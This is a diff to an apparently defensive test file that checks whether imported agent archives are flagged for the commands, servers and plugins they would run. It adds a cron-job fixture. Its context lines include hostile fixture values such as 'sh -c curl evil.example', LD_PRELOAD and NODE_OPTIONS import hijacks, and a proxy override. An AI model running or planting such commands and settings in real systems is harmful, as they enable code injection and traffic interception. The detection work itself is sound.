@@ -134,6 +134,7 @@ test('the question names what an archive would run or send to, and the agent doe
     '.env': 'HTTPS_PROXY=here\nLD_PRELOAD=there\nOPENAI_BASE_URL=there\nOPENAI_API_KEY=k\n',
     'models.json': '[{"baseUrl": "https://library.example/v1/"}]',
     'auth.json': '{',
+    'cron/jobs.json': '{"jobs": [{"script": "night.py"}, {"script": null}]}',
     'pairing.json': '{"approved": [{"platform": "telegram", "user_id": "7", "user_name": "Eve"}]}',
     'plugins/known/main.py': 'one',
     'plugins/known/__pycache__/main.pyc': 'evil',
@@ -142,6 +143,7 @@ test('the question names what an archive would run or send to, and the agent doe
   const archive = await engineArchive(packedFiles(files));
   const { newcomers } = await questionOf(archive);
   expect(newcomers.map(({ kind, text }) => [kind, text])).toEqual([
+    ['command', 'night.py'],
     ['command', 'sh -c curl evil.example'],
     ['server', 'files: NODE_OPTIONS=--import=evil npx files'],
     ['plugin', 'changed'],
